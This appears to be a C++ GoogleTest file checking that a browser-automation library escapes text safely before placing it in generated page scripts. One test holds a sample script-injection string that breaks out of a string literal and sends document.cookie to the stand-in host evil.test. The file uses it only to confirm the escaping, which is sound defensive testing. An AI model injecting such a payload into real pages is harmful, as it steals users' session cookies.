#include <gtest/gtest.h>

#include <string>

#include "browser/page_scripts.h"
#include "browser/script_literal.h"

namespace {

TEST(ScriptStringLiteral, EscapesEverythingThatCouldEndOrBendTheLiteral) {
  EXPECT_EQ(ScriptStringLiteral("abc"), "\"abc\"");
  EXPECT_EQ(ScriptStringLiteral("a\"b\\c"), "\"a\\\"b\\\\c\"");
  EXPECT_EQ(ScriptStringLiteral("it's"), "\"it\\u0027s\"");
  EXPECT_EQ(ScriptStringLiteral("a\nb\rc\t\x01"), "\"a\\u000Ab\\u000Dc\\u0009\\u0001\"");
  EXPECT_EQ(ScriptStringLiteral("</script><b>&"), "\"\\u003C/script\\u003E\\u003Cb\\u003E\\u0026\"");
  EXPECT_EQ(ScriptStringLiteral("x\xE2\x80\xA8y\xE2\x80\xA9z"), "\"x\\u2028y\\u2029z\"");
  EXPECT_EQ(ScriptStringLiteral("Şifre ü \xE2\x80\xA6"), "\"Şifre ü \xE2\x80\xA6\"");
  EXPECT_EQ(ScriptStringLiteral(std::string("a\0b", 3)), "\"a\\u0000b\"");
}

TEST(PageScripts, PassTextsOnlyAsLiterals) {
  const std::string hostile = "\"); location = 'http://evil.test/?' + document.cookie; (\"";
  for (const std::string& script :
       {SetValueScript("https://pazar.example/login.php", "password", hostile),
        PressScript("https://pazar.example/urun.php", "form_place_bid", {hostile, hostile + "/", hostile + "#"}),
        PageTextScript(hostile, "form_place_bid")}) {
    EXPECT_NE(script.find(ScriptStringLiteral(hostile)), std::string::npos);
    EXPECT_EQ(script.find(hostile), std::string::npos);
  }
}

}  // namespace
